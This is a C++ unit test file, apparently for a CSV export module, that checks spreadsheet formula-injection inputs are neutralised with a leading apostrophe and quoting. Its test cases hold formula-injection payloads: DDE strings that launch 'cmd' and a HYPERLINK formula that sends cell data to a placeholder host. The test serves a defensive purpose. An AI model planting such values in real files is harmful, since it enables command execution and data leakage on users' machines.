#include <gtest/gtest.h>

#include <nlohmann/json.hpp>
#include <string>
#include <vector>

#include "record/csv_text.h"

namespace corvane {
namespace {

struct FieldCase {
  nlohmann::json value;
  std::string field;  // as written in the record, before its CRLF
};

// A window title is whatever a web page or a document calls itself: one that a spreadsheet would
// run as a formula, even after leading spaces, gets a "'" before it, and every text is quoted so
// that a spreadsheet splitting at ";" or a tab keeps it in one cell. Numbers are not text and keep
// their sign.
TEST(CsvRecord, TextThatASpreadsheetWouldRunIsWrittenAsText) {
  const std::vector<FieldCase> cases = {
      {"=HYPERLINK(\"http://x.test/?\"&A1,\"Ouvrir\")",
       R"csv("'=HYPERLINK(""http://x.test/?""&A1,""Ouvrir"")")csv"},
      {"+33 1 23 45 67 89", "\"'+33 1 23 45 67 89\""},
      {"-2+3+cmd|' /C calc'!A0", "\"'-2+3+cmd|' /C calc'!A0\""},
      {"@SUM(1+9)*cmd|' /C calc'!A0", "\"'@SUM(1+9)*cmd|' /C calc'!A0\""},
      {"\t=1+1", "\"'\t=1+1\""},
      {"\r=1+1", "\"'\r=1+1\""},
      {"Budget = 3 000 €", "\"Budget = 3 000 €\""},
      {"'=déjà écrit", "\"'=déjà écrit\""},
      {" =1+1", "\"' =1+1\""},
      {"   -cmd", "\"'   -cmd\""},
      {"Rapport;=cmd|' /C calc'!A0", "\"Rapport;=cmd|' /C calc'!A0\""},
      {"a\tb", "\"a\tb\""},
      {"", "\"\""},
      {"   ", "\"   \""},
      {-5, "-5"},
      {2.5, "2.5"},
      {nlohmann::json::object({{"a", "=1"}}), R"csv("{""a"":""=1""}")csv"},
      {nullptr, ""},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.value.dump());
    EXPECT_EQ(csv_record({{"window_title", c.value}}, {"window_title"}), c.field + "\r\n");
  }
}

TEST(CsvRecord, EachFileDeclaresItsEncodingAndFieldsAreSeparatedBySemicolons) {
  EXPECT_EQ(csv_preamble(), "\xEF\xBB\xBF");
  EXPECT_EQ(csv_header({"id", "window_title"}), "\"id\";\"window_title\"\r\n");
  EXPECT_EQ(csv_record({{"id", 3}, {"window_title", "a;b, c"}, {"app_name", nullptr}},
                       {"id", "window_title", "app_name"}),
            "3;\"a;b, c\";\r\n");
}

}  // namespace
}  // namespace corvane
